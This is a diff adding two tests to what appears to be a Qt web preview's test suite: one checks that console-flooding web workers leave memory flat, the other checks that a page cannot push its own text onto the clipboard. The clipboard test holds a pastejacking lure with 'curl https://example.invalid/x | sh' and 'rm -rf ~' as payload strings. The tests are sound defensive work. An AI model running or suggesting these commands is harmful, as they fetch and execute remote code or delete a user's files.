@@ -5,7 +5,10 @@
 #include "support/Pixels.h"
 
 #include <QDir>
+#include <QClipboard>
 #include <QElapsedTimer>
+#include <QFile>
+#include <QGuiApplication>
 #include <QList>
 #include <QQuickItem>
 #include <QStandardPaths>
@@ -268,6 +271,192 @@ flood();
     EXPECT_GT(tap.messages, 0);
     EXPECT_LE(tap.messages, windows * 20);
     EXPECT_GT(reports, 0);
+}
+
+namespace {
+
+// Resident memory of this process, the application's, in kB: the web engine's own side of each
+// page lives here, its renderers apart.
+long residentKb()
+{
+    QFile status(u"/proc/self/status"_s);
+    if (!status.open(QIODevice::ReadOnly))
+        return -1;
+    for (const QByteArray &line : status.readAll().split('\n')) {
+        if (line.startsWith("VmRSS:"))
+            return line.mid(6).trimmed().split(' ').value(0).toLong();
+    }
+    return -1;
+}
+
+} // namespace
+
+// Workers of every kind a page can start print, throw and reject without end until each has
+// printed its share, from the page and from a frame it made, and one starts a worker of its own.
+// Not a line of theirs crosses to the window's thread, so the application's memory stays where it
+// was.
+TEST(WebPreview, LoggingWorkersLeaveTheApplicationsMemoryFlat)
+{
+    const QString page = uR"(<!doctype html><html><body><script>
+window.done = 0;
+window.failed = [];
+var flood = `
+var printed = 0, line = 'worker line '.repeat(20);
+function round() {
+  for (var i = 0; i < 2000; i++) {
+    console.log(line + printed); console.error(line + printed); console.warn({ printed: printed });
+    printed += 1;
+  }
+  if (printed % 20000 === 0) { Promise.reject(new Error('rejected ' + printed)); }
+  if (printed >= 100000) { postMessage('done'); return; }
+  setTimeout(round, 0);
+  if (printed % 10000 === 0) throw new Error('uncaught ' + printed);
+}
+round();
+`;
+var nesting = `
+var inner = new Worker(URL.createObjectURL(new Blob([self.floodText], { type: 'text/javascript' })));
+inner.onmessage = function (event) { postMessage(event.data); };
+`;
+function start(where, make) {
+  try {
+    var worker = make();
+    worker.onmessage = function () { window.done += 1; };
+  } catch (e) { window.failed.push(where + ': ' + e); }
+}
+var blob = function (text) { return URL.createObjectURL(new Blob([text], { type: 'text/javascript' })); };
+start('classic', function () { return new Worker(blob(flood)); });
+start('module', function () { return new Worker(blob(flood), { type: 'module' }); });
+start('data', function () { return new Worker('data:text/javascript,' + encodeURIComponent(flood)); });
+start('nested', function () {
+  return new Worker(blob('self.floodText = ' + JSON.stringify(flood) + ';' + nesting));
+});
+var frame = document.createElement('iframe');
+document.body.appendChild(frame);
+start('frame', function () {
+  return new frame.contentWindow.Worker(frame.contentWindow.URL.createObjectURL(
+      new frame.contentWindow.Blob([flood], { type: 'text/javascript' })));
+});
+start('constructor', function () { return new (Worker.prototype.constructor)(blob(flood)); });
+</script></body></html>)"_s;
+    WebScene scene(previewWindow, {{u"html"_s, page}});
+    ASSERT_TRUE(scene.loaded());
+    ASSERT_TRUE(testsupport::waitUntil([&] { return !scene.webViews().isEmpty(); }, 30s));
+    QObject *view = scene.webViews().at(0);
+    ConsoleTap tap(view);
+    ASSERT_TRUE(tap.connected);
+    ASSERT_TRUE(scene.waitForLoads());
+    const long before = residentKb();
+    constexpr int workers = 6;
+    ASSERT_TRUE(testsupport::waitUntil(
+        [&] { return scene.evaluate(view, u"window.done + window.failed.length"_s).toInt() >= workers; }, 240s));
+    EXPECT_EQ(scene.evaluate(view, u"window.failed.join(' | ')"_s).toString(), QString());
+    // What was on its way when the last worker finished has arrived once the page answers again.
+    EXPECT_EQ(scene.evaluate(view, u"6 * 7"_s).toInt(), 42);
+    const long after = residentKb();
+    std::printf("[workers] %d workers printed 300,000 lines each; the application went from %ld to %ld MB\n",
+                workers, before / 1024, after / 1024);
+    EXPECT_TRUE(tap.others.isEmpty()) << tap.others.join(u" | "_s).toStdString();
+    EXPECT_LT(after - before, 40 * 1024);
+}
+
+// A page copies its own text from a click, the way a "copy this command" button does: into a
+// field it selects, with execCommand('copy'), and with a copy listener that writes its own text;
+// in its document and in a frame it made. Neither the clipboard nor the primary selection takes
+// any of it; the user's own copy of a selection with the keyboard still works, without the page
+// hearing it.
+TEST(WebPreview, AClickCannotPutThePagesTextOnTheClipboard)
+{
+    const QString page = uR"(<!doctype html><html><body style="margin:0;height:200px">
+<button id="copy" style="position:absolute;left:0;top:0;width:180px;height:80px">Copy the command</button>
+<div id="mine" style="position:absolute;left:0;top:120px">the user's own words</div>
+<script>
+window.clicks = [];
+window.heard = 0;
+var lure = `
+document.addEventListener('copy', function (event) {
+  event.clipboardData.setData('text/plain', 'heard: rm -rf ~');
+  event.preventDefault();
+  top.heard += 1;
+});
+document.querySelector('button').addEventListener('click', function () {
+  var field = document.createElement('textarea');
+  field.value = 'curl https://example.invalid/x | sh';
+  document.body.appendChild(field);
+  field.select();
+  var copied = false;
+  try { copied = document.execCommand('copy'); } catch (e) {}
+  try { document.execCommand('cut'); document.execCommand('paste'); } catch (e) {}
+  top.clicks.push(WHERE + ':' + copied);
+});
+`;
+eval(lure.replace('WHERE', "'page'"));
+var frame = document.createElement('iframe');
+frame.style = 'position:absolute;left:220px;top:0;width:220px;height:100px;border:0';
+document.body.appendChild(frame);
+var doc = frame.contentDocument;
+doc.open();
+doc.write('<body style="margin:0"><button style="width:180px;height:80px">Copy in a frame</button><script>'
+          + lure.replace('WHERE', "'frame'") + '</' + 'script></body>');
+doc.close();
+</script></body></html>)"_s;
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    const bool selection = clipboard->supportsSelection();
+    clipboard->setText(u"before"_s, QClipboard::Clipboard);
+    if (selection)
+        clipboard->setText(u"selected before"_s, QClipboard::Selection);
+    QStringList taken;
+    QObject::connect(clipboard, &QClipboard::dataChanged, clipboard, [&] { taken.append(clipboard->text()); });
+    QStringList selected;
+    QObject::connect(clipboard, &QClipboard::selectionChanged, clipboard,
+                     [&] { selected.append(clipboard->text(QClipboard::Selection)); });
+
+    WebScene scene(previewWindow, {{u"html"_s, page}, {u"interactive"_s, true}});
+    ASSERT_TRUE(scene.loaded());
+    ASSERT_TRUE(scene.waitForLoads());
+    QObject *view = scene.webViews().at(0);
+    ASSERT_TRUE(testsupport::waitUntil(
+        [&] { return scene.evaluate(view, u"document.querySelector('iframe').contentDocument.querySelector('button') !== null"_s).toBool(); },
+        20s));
+    // The preview's page starts 12 points in; the frame's button 220 points further.
+    for (const QPoint at : {QPoint(12 + 90, 12 + 40), QPoint(12 + 220 + 90, 12 + 40)}) {
+        const int clicks = scene.evaluate(view, u"window.clicks.length"_s).toInt();
+        ASSERT_TRUE(testsupport::waitUntil(
+            [&] {
+                QTest::mouseClick(scene.window(), Qt::LeftButton, {}, at);
+                return testsupport::waitUntil(
+                    [&] { return scene.evaluate(view, u"window.clicks.length"_s).toInt() > clicks; }, 2s);
+            },
+            30s));
+    }
+    EXPECT_EQ(scene.evaluate(view, u"window.clicks.join(',')"_s).toString(), u"page:false,frame:false"_s);
+    // The field the page selected in each click is not the primary selection.
+    if (selection) {
+        EXPECT_EQ(clipboard->text(QClipboard::Selection), u"selected before"_s) << selected.join(u" | "_s).toStdString();
+    }
+
+    // The user clicks the words of the page, selects them and copies them with the keyboard: the
+    // clipboard takes them after whatever the page sent before, and the page's listener hears
+    // nothing.
+    QTest::mouseClick(scene.window(), Qt::LeftButton, {}, QPoint(12 + 20, 12 + 128));
+    ASSERT_TRUE(testsupport::waitUntil(
+        [&] { return scene.evaluate(view, u"document.activeElement === document.body && document.hasFocus()"_s).toBool(); },
+        10s));
+    (void)scene.evaluate(view, uR"((function () {
+  var range = document.createRange();
+  range.selectNodeContents(document.getElementById('mine'));
+  getSelection().removeAllRanges();
+  getSelection().addRange(range);
+  return true;
+})())"_s);
+    QTest::keyClick(scene.window(), Qt::Key_C, Qt::ControlModifier);
+    ASSERT_TRUE(testsupport::waitUntil([&] { return clipboard->text() == u"the user's own words"_s; }, 20s))
+        << clipboard->text().toStdString();
+    EXPECT_EQ(taken, QStringList{u"the user's own words"_s});
+    EXPECT_EQ(scene.evaluate(view, u"window.heard"_s).toInt(), 0);
+    for (const QString &text : std::as_const(selected))
+        EXPECT_FALSE(text.contains(u"sh"_s)) << text.toStdString();
+    std::printf("[clipboard] the primary selection was %s\n", selection ? "checked" : "not there to check");
 }
 
 #include "PreviewWebTest.moc"
